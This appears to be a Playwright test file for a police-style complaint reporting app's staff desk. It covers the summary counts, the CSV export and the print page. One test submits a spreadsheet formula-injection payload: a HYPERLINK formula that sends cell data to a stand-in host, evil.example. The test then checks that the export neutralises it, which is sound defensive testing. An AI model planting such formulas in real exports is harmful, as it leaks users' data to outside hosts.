// What a supervisor sees and takes away from the desk: the summary above the
// list against the store's own counts, the filtered list as a CSV file opened
// back (no cell starts a formula), and one report as a page to print.
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import AxeBuilder from '@axe-core/playwright';
import { expect, test, type Page } from '@playwright/test';
import { SqliteStore } from '../server/store/sqlite';
import { dataDir, reportsTool, signInStaff } from './server';

const office = '/app/office/';
const tag = `tk${Date.now().toString(36)}`;
let ref = '';

async function axe(page: Page) {
  const result = await new AxeBuilder({ page })
    .withTags(['wcag2a', 'wcag2aa', 'wcag21a', 'wcag21aa', 'wcag22aa'])
    .analyze();
  expect(result.violations.map((v) => `${v.id}: ${v.nodes[0]?.target.join(' ')}`)).toEqual([]);
}

test.beforeAll(async ({ request }) => {
  const answer = await request.post('/app/Zentor/zentor.asmx/Notify', {
    data: {
      type: 'Complaint(Spanish)',
      data: {
        Name: '=HYPERLINK("http://evil.example/?"&A1,"Click")',
        Phone: '723-555-0111',
        Cell: '',
        EMail: '',
        Lang: 'Spanish',
        Anonymous: false,
        Date: '12/30/2026',
        Time: '10:15',
        Location: '@SUM(1+1) "Main", St',
        Serials: '',
        Narrative: `Un oficial fue grosero. ${tag}`,
        Witness: '',
        files: [],
      },
    },
  });
  ref = ((await answer.json()) as { ref: string }).ref;
});

/** A CSV text's rows as a spreadsheet reads them: quoted cells, doubled quotes, CRLF lines. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted && c === '"' && text[i + 1] === '"') {
      cell += '"';
      i++;
    } else if (quoted && c === '"') {
      quoted = false;
    } else if (quoted) {
      cell += c;
    } else if (c === '"') {
      quoted = true;
    } else if (c === ',') {
      row.push(cell);
      cell = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      i++;
    } else {
      cell += c;
    }
  }
  return rows;
}

test("the summary above the list gives the store's counts, as a chart and a table", async ({
  page,
}) => {
  await page.setViewportSize({ width: 1280, height: 900 });
  await signInStaff(page.request, 'takeaway-staff');
  const store = new SqliteStore(join(dataDir, 'zentor.db'));
  try {
    // Other tests send reports meanwhile: read both until they agree.
    await expect
      .poll(
        async () => {
          const since = new Date(Date.now() - 53 * 7 * 86400000).toISOString();
          const [counts] = await Promise.all([store.reportSummary(since), page.goto(office)]);
          const shown = await page
            .locator('#backlog tbody tr')
            .evaluateAll((trs) =>
              trs.map((tr) => Array.from(tr.children).map((c) => c.textContent?.trim() ?? '')),
            );
          const sum = (status: string, form: string) =>
            counts.byStatusKind
              .filter((c) => c.status === status && c.kind.startsWith(form))
              .reduce((s, c) => s + c.n, 0);
          const expected = [
            ['New', 'new'],
            ['In review', 'review'],
            ['Closed', 'closed'],
          ].map(([label, s]) => [
            label!,
            String(sum(s!, 'Complaint')),
            String(sum(s!, 'Commendation')),
            String(sum(s!, '')),
          ]);
          const thisWeek = counts.weeks.at(-1)?.n ?? 0;
          const weekShown = await page
            .locator('#weeklyTable tbody tr')
            .first()
            .locator('td')
            .textContent();
          return JSON.stringify([shown, weekShown?.trim()]) ===
            JSON.stringify([expected, String(thisWeek)])
            ? 'same'
            : JSON.stringify([shown, weekShown, expected, thisWeek]);
        },
        { timeout: 20000 },
      )
      .toBe('same');
  } finally {
    await store.close();
  }
  await expect(
    page.getByRole('img', { name: 'Reports received per week over the last year' }),
  ).toBeVisible();
  await expect(page.locator('#weeklyTable tbody tr')).toHaveCount(53);
  await page.getByText('The numbers of the chart, week by week').click();
  await page.screenshot({ path: 'test-results/desk-summary-1280.png', fullPage: true });
  await axe(page);
});

test('the filtered list downloads as CSV, which a spreadsheet opens with no formula in it', async ({
  page,
}) => {
  await signInStaff(page.request, 'takeaway-staff');
  await page.goto(`${office}?q=${tag}`);
  await expect(page.locator('#reports tbody tr')).toHaveCount(1);
  const [download] = await Promise.all([
    page.waitForEvent('download'),
    page.getByRole('link', { name: 'Download this list as CSV' }).click(),
  ]);
  expect(download.suggestedFilename()).toMatch(/^reports-\d{4}-\d{2}-\d{2}\.csv$/);
  const bytes = readFileSync((await download.path()) ?? '');
  // UTF-8 with its byte-order mark, so a spreadsheet reads the accents right.
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const rows = parseCsv(bytes.toString('utf8').slice(1));
  expect(rows[0]).toEqual([
    'Reference',
    'Number',
    'Received',
    'Kind',
    'Status',
    'Reporter',
    'Place',
    'Assigned to',
    'Language',
    'Incident date',
    'Files',
  ]);
  expect(rows).toHaveLength(2);
  const [, line] = rows as [string[], string[]];
  expect(line[0]).toBe(ref);
  expect(line[3]).toBe('Complaint, in Spanish');
  // What the sender wrote comes back as text: the formulas neutralised, the rest as it was.
  expect(line[5]).toBe('\'=HYPERLINK("http://evil.example/?"&A1,"Click")');
  expect(line[6]).toBe('\'@SUM(1+1) "Main", St');
  for (const cell of line) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
  const id = line[1] ?? '';
  expect(reportsTool('history', id)).toMatch(/takeaway-staff\texport\tin the list exported as CSV/);
});

test('one report prints as a clean page: every field, who has it, its files and its history', async ({
  page,
}) => {
  await page.setViewportSize({ width: 1280, height: 900 });
  await signInStaff(page.request, 'takeaway-staff');
  await page.goto(`${office}?q=${encodeURIComponent(ref)}`);
  await page.click('#printLink');
  await expect(page.locator('#printAssignee')).toHaveText('Assigned to nobody.');
  await page.getByRole('link', { name: 'Back to the report' }).click();
  await page.selectOption('#assignee', 'takeaway-staff');
  await page.click('#btnAssign');
  await expect(page.locator('#assignedNow')).toHaveText('Assigned to takeaway-staff.');
  await page.click('#printLink');
  await expect(page.locator('#printAssignee')).toHaveText('Assigned to takeaway-staff.');
  await expect(page.locator('h1')).toHaveText(`${ref}: Complaint, in Spanish`);
  await expect(page.locator('#reportTable tr', { hasText: 'Telephone' })).toContainText(
    '723-555-0111',
  );
  await expect(page.locator('#historyTable')).toContainText('printed');
  await expect(page.getByRole('button', { name: 'Print this page' })).toBeVisible();
  await axe(page);
  await page.emulateMedia({ media: 'print' });
  await expect(page.locator('header')).toBeHidden();
  await expect(page.getByRole('button', { name: 'Print this page' })).toBeHidden();
  await page.screenshot({ path: 'test-results/report-print.png', fullPage: true });
});
